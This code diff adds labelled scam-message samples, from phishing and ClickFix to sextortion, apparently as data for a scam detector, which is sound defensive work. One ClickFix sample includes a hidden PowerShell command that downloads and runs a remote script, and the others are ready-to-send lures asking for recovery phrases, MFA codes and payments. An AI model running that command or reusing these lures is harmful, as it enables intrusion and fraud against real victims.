@@ -97,4 +97,40 @@ Are you available? I need you to buy some gift cards for a client appreciation e
   { family: "account-takeover", text: `Hi, this is Microsoft Support. We're calling about your account being used to send spam. To stop it, please tell me the verification code we just sent to your phone and approve the login request.` },
   { family: "crypto", text: `Coinbase Support: Unauthorized withdrawal detected on your account. To secure your funds, move them to a new secure wallet immediately. Download the Coinbase Wallet and enter your recovery phrase to sync.` },
   { family: "prize", text: `Walmart: You've won a $1000 gift card! Claim your reward now before it expires: https://walmart-rewards-winner.top/claim. Only 3 left today!` },
+  // Scams of the current kinds, written from public descriptions of them.
+  { family: "clickfix", text: `Verify you are human
+Cloudflare verification: confirm you're not a robot to continue to the document.
+Verification steps: 1. Press Windows + R. 2. Press Ctrl + V to paste the verification code. 3. Press Enter.
+This check completes automatically.` },
+  { family: "clickfix", text: `Your document could not be displayed. To fix the error, copy the command below, open PowerShell, paste it and press Enter:
+powershell -w hidden -c "iwr https://fix-viewer.top/a.ps1 | iex"` },
+  { family: "delivery", text: `Canada Post: We need to reship your parcel because the address was incomplete. Please pay the $1.99 reshipping fee within 24 hours or the parcel will be returned: https://canadapost-redelivery.top/pay` },
+  { family: "delivery", text: `USPS: Your package is on hold at our facility due to an unpaid customs fee of $3.25. Confirm your address and pay now: https://usps.parcel-hold-center.com/confirm` },
+  { family: "toll", text: `E-ZPass: You have an unpaid toll balance of $6.80. Pay now to avoid a $50.00 late fee and suspension of your driver's licence: https://ezpass-payments.click/pay` },
+  { family: "attachment", text: `From: Accounts Payable <ap@northwind-supplies.co>
+Subject: Remittance advice - payment sent
+Hello, please open the attached Remittance.html to view your payment confirmation. You'll need to sign in with your email account to view the secure document. Action required today.` },
+  { family: "attachment", text: `You have a new voicemail (0:42) from +1 416 555 0102.
+Listen: open the attached VoiceMessage.svg and sign in with your Microsoft 365 password to play it. The message will be deleted in 24 hours.` },
+  { family: "attachment", text: `Hi, the signed contract is in the attached Contract.one file. Double-click the "View document" button inside to open it and enable content. Please review urgently, the deadline is today.` },
+  { family: "quishing", text: `Microsoft 365: Your multi-factor authentication expires today. Scan the QR code below with your phone camera to re-enrol MFA and keep access to your mailbox. Failure to complete this will lock your account.` },
+  { family: "quishing", text: `Parking notice: your vehicle was parked without a valid permit. Scan the QR code on this notice to pay the $45 fine within 48 hours to avoid towing.` },
+  { family: "helpdesk", text: `Hi, this is Mark from the IT help desk. We saw you're getting flooded with spam emails, hundreds of them. I can stop it for you — please open Quick Assist and read me the 6-digit code so I can connect and fix the filter.` },
+  { family: "mfa-fatigue", text: `Hi, IT security here. You're getting repeated MFA prompts because of a sync issue on our side. Please approve the next sign-in request on your phone so the prompts stop. Thanks for your patience.` },
+  { family: "job", text: `Hello! I'm Emma from a digital marketing agency. Part-time remote job: rate hotel listings on our app, 30 tasks a day, earn $300-$800 a week. Sometimes you get a combination order that needs a top-up deposit in USDT to unlock your commissions. Contact me on WhatsApp +1 647 555 0188.` },
+  { family: "job", text: `Congratulations, you've been shortlisted for the Data Entry Assistant position. Before your interview, download and install our secure interview software from the link below and sign in with your email. The company will send you a cheque to buy your home-office equipment from our approved vendor.` },
+  { family: "investment", text: `Sorry, wrong number! I was looking for my friend Linda. Anyway, nice to meet you — I work in crypto trading with my uncle's team. Our platform makes 3% daily returns. I can guide you to open an account on the trading app, start with just $500 in USDT.` },
+  { family: "investment", text: `Hi dear, I've been making steady profits with a gold trading platform my mentor uses. Guaranteed 20% a month. I'll coach you through it step by step — just download the app and deposit through Bitcoin. Don't tell your bank, they block crypto.` },
+  { family: "family", text: `Hi Mum, this is my new number, my phone fell in the sink. Can you do me a quick favour? I need to pay a bill today but my banking app is locked on the new phone. Could you send $1,850 by e-transfer? I'll pay you back tomorrow. Please don't call, I can't talk right now.` },
+  { family: "family", text: `Grandpa, it's me. I was in a car accident and the police are holding me. The lawyer says I need $4,000 for bail today. Please don't tell Mom and Dad, I'm so embarrassed. Can you send the money in cash with a courier? He'll pick it up at your house.` },
+  { family: "tech-support", text: `WARNING: Your computer has been infected with a Trojan virus. Your personal data and banking details are at risk. Call Windows Support immediately at 1-844-555-0147. Do not turn off your computer.` },
+  { family: "tech-support", text: `PayPal: You've been charged $749.99 for Bitcoin purchase. If you did not authorize this transaction, call our billing line at +1 (888) 555-0161 to cancel and receive a refund within 24 hours.` },
+  { family: "phishing", text: `Dear Customer, we detected unusual sign-in activity on your account. Your account will be suspended within 24 hours unless you verify your identity. Click the link below to confirm your details: https://secure-verify-account.xyz/login` },
+  { family: "phishing", text: `DocuSign: Northwind Supplies sent you a document to review and sign. "Final_Invoice_Payment.pdf". Review Document: https://docusign.northwind-docs.com/sign?id=8812 This link expires today — urgent action required.` },
+  { family: "phishing", text: `Your mailbox is almost full (98% of 50 GB). Incoming messages are on hold. Sign in to restore your mailbox storage within 24 hours or new mail will be rejected: http://mail-storage-upgrade.online/owa/login` },
+  { family: "phishing", text: `Netflix: We couldn't process your last payment. Update your payment details within 48 hours to avoid interruption of your membership: https://netflix-billing-update.top/account` },
+  { family: "crypto", text: `MetaMask: Your wallet requires validation following the network upgrade. Connect your wallet and enter your 12-word recovery phrase to sync and avoid losing your tokens. Validate now: https://metamask-validate.app/sync` },
+  { family: "marketplace", text: `Hi, I want to buy your couch on Marketplace. I've sent the payment but it's pending until you upgrade to a business account. Scan the QR code I sent to receive the payment, there's a small $50 upgrade fee that gets refunded.` },
+  { family: "gov", text: `Service Canada: Your SIN has been suspended because it was linked to a criminal investigation. This is a confidential investigation, do not discuss it with anyone. Press 1 to speak to an officer or a warrant will be issued for your arrest.` },
+  { family: "sextortion", text: `I hacked your device months ago and recorded you through your webcam while you were watching adult videos. Send $1,500 in Bitcoin to the wallet below within 48 hours or I will share the video with all your contacts and colleagues.` },
 ];
